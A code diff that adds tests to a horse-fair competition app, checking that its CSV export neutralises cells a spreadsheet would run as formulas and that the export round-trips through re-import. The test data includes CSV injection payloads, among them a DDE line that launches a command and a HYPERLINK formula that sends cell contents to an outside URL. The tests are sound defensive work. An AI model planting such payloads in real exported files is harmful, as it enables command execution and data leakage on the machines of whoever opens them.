@@ -4,9 +4,12 @@ import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { OPERATOR_KEY_HEADER } from '../src/auth/operator.js';
 import { awardCompetition } from '../src/live/award.js';
 import { importFair } from '../src/show/import.js';
-import { readXlsx, type Cell } from '../src/show/sheets.js';
+import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { readCsvFolder, readXlsx, writeCsv, type Cell } from '../src/show/sheets.js';
 import { parse } from 'csv-parse/sync';
-import { fairSheets } from './fair-sheets.js';
+import { edited, fairSheets } from './fair-sheets.js';
 import { addJudgments, addPlayers, tokenFor, type TestCompetition } from './fixtures.js';
 import { call, createTestServer, type TestServer } from './helpers.js';
 
@@ -185,5 +188,60 @@ describe('the round trip', () => {
     expect(copy).toMatchObject({ ok: true, done: { creados: { ferias: 1, competencias: 2, ejemplares: 0, inscripciones: 12 } } });
     const reexported = await xlsx({ tipo: 'feria', id: copy.ok ? copy.done.id_feria : 0 });
     expect(reexported.slice(1)).toEqual(data.slice(1));
+  });
+});
+
+describe('CSV cells that a spreadsheet program would run as formulas', () => {
+  const HOSTILE = ['=HYPERLINK("http://example.com/?"&A2,"Premio")', "=cmd|' /C calc'!A0", '+1+1', '@SUM(1+1)', '-2+3'];
+
+  it.each<[string, Cell, string]>([
+    ...HOSTILE.map((text): [string, Cell, string] => [text, text, `"'${text.replaceAll('"', '""')}"`]),
+    ['a tab first', '\tcalc', `"'\tcalc"`],
+    ['a carriage return first', '\r=1+1', `"'\r=1+1"`],
+    ['a number', 42, '42'],
+    ['a negative number', -5.5, '-5.5'],
+    ['a plain name', 'Ana Ruiz', 'Ana Ruiz'],
+    ['a sign inside the text', 'Tormenta =1', 'Tormenta =1'],
+  ])('%s', (_, cell, field) => {
+    expect(writeCsv({ name: 'Hoja', rows: [[cell]] })).toBe(`\ufeff${field}\r\n`);
+  });
+
+  it("a fair's horses named so, exported as CSV: each name neutralised, numbers as they were, and read back as the names they are", async () => {
+    const hostile = edited(fairSheets({ competitions: 1, perCompetition: HOSTILE.length }), (s) =>
+      HOSTILE.forEach((text, k) => {
+        s.Ejemplares[k + 1][2] = text;
+        s.Inscripciones[k + 1][2] = s.Ejemplares[k + 1][0] = `${text} ${k}`;
+      }),
+    );
+    const imported = await importFair(server.database.db, hostile);
+    if (!imported.ok) throw new Error(JSON.stringify(imported.errores));
+    const exported = async (hoja: string) =>
+      (
+        await server.app.inject({
+          method: 'POST',
+          url: '/operador/export',
+          headers: { 'content-type': 'application/json', [OPERATOR_KEY_HEADER]: server.secrets.operatorKey },
+          payload: JSON.stringify({ tipo: 'feria', id: imported.done.id_feria, formato: 'csv', hoja }),
+        })
+      ).body;
+    const horses: string[][] = parse(await exported('Ejemplares'), { bom: true });
+    const byName = (a: string[], b: string[]) => a[0].localeCompare(b[0]);
+    expect(
+      horses
+        .slice(1)
+        .map((row) => row.slice(0, 3))
+        .sort(byName),
+    ).toEqual(HOSTILE.map((text, k) => [`'${text} ${k}`, String(hostile[3].rows[k + 1][1] ?? ''), `'${text}`]).sort(byName));
+    const entries: string[][] = parse(await exported('Inscripciones'), { bom: true });
+    expect(entries.slice(1).map((row) => row[1])).toEqual(HOSTILE.map((_, k) => String(101 + k)));
+
+    const folder = mkdtempSync(join(tmpdir(), 'brivak-csv-'));
+    try {
+      for (const hoja of ['Feria', 'Andares', 'Competencias', 'Ejemplares', 'Inscripciones']) writeFileSync(join(folder, `${hoja}.csv`), await exported(hoja));
+      const again = await importFair(server.database.db, await readCsvFolder(folder));
+      expect(again).toMatchObject({ ok: true, done: { id_feria: imported.done.id_feria, creados: { ejemplares: 0 }, actualizados: { ejemplares: 0 } } });
+    } finally {
+      rmSync(folder, { recursive: true, force: true });
+    }
   });
 });
